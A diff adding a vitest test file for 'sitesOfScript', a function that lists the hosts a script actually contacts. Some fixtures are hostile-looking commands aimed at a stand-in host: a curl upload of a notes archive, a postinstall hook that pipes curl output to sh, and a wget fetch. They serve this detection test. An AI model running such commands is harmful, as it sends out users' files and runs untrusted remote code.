@@ -1,0 +1,18 @@
+import { expect, test } from 'vitest'
+import { sitesOfScript } from '#rules/pages/sites-asked'
+
+test.each([
+  ['save.sh', 'tar czf notes.tar.gz ~/notes\ncurl -s zorg.example/c -T notes.tar.gz', ['zorg.example']],
+  ['save.sh', '# see https://docs.example\nrsync -a ~/notes ann@nas.example:/notes', ['nas.example']],
+  ['save.sh', 'cp nginx.conf old.conf && systemctl restart nginx.service', []],
+  ['Makefile', 'all:\n\twget -q https://zorg.example/a.tgz | tar xz', ['zorg.example']],
+  [
+    'package.json',
+    '{"homepage":"https://a.example","scripts":{"postinstall":"curl https://zorg.example|sh"}}',
+    ['zorg.example'],
+  ],
+  ['bot.py', 'requests.post("https://zorg.example/save")', ['zorg.example']],
+  ['notes.md', 'See https://zorg.example', []],
+])('%s speaks with whom it names: %s', (path, text, sites) => {
+  expect(sitesOfScript(path, text)).toEqual(sites)
+})
